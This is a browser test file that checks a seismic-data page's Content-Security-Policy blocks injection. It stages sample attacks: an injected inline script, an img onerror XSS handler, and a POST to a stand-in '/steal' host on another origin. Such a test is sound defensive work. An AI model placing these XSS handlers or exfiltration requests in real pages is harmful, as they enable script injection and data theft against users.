// The page's Content-Security-Policy: the built page carries it, the real page runs under it untouched, and
// what an injection would try (an inline script, a request to another origin) is refused.
import { afterEach, describe, expect, it } from 'vitest';
import { openSession, type Session } from './harness';

let session: Session | undefined;
afterEach(async () => {
  await session?.close();
  session = undefined;
});

describe('page policy', () => {
  it('refuses an injected inline script and a request to an origin it does not list', async () => {
    session = await openSession({ allowPolicyViolations: true });
    const { page } = session;
    await page.goto(`${session.server.origin}/index.html`, { waitUntil: 'commit' });
    await page.waitForFunction(() => document.getElementById('bootTerminal') === null, undefined, {
      timeout: 120_000,
    });
    expect(session.policyViolations).toEqual([]);

    const policy = await page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content');
    expect(policy).toContain("default-src 'none'");
    expect(policy).toMatch(/connect-src 'self' https:\/\/earthquake\.usgs\.gov https:\/\/www\.seismicportal\.eu/);
    expect(policy).not.toContain('unsafe-');

    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true;';
      document.body.append(script);
      const styled = document.createElement('div');
      styled.innerHTML = '<span style="color: red">x</span><img src="x" onerror="window.__injected = true">';
      document.body.append(styled);
      let fetched = 'sent';
      try {
        await fetch('https://unlisted.example.org/steal', { method: 'POST', body: 'x' });
      } catch {
        fetched = 'refused';
      }
      // The inline handler, had it been allowed, runs before a listener added afterwards.
      const img = styled.querySelector('img') as HTMLImageElement;
      if (!img.complete) await new Promise((done) => img.addEventListener('error', done, { once: true }));
      const span = styled.querySelector('span') as HTMLElement;
      return {
        injected: (window as unknown as { __injected?: boolean }).__injected === true,
        fetched,
        spanColour: getComputedStyle(span).color,
      };
    });
    expect(outcome).toEqual({ injected: false, fetched: 'refused', spanColour: expect.not.stringMatching(/255, 0, 0/) });
    // The reports reach the test through a binding, each in its own message.
    await expect
      .poll(() => session!.policyViolations.map((v) => v.split(' ')[0]))
      .toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'style-src-attr', 'connect-src']));
    expect(session.policyViolations).toContain('connect-src https://unlisted.example.org/steal');
  }, 180_000);
});
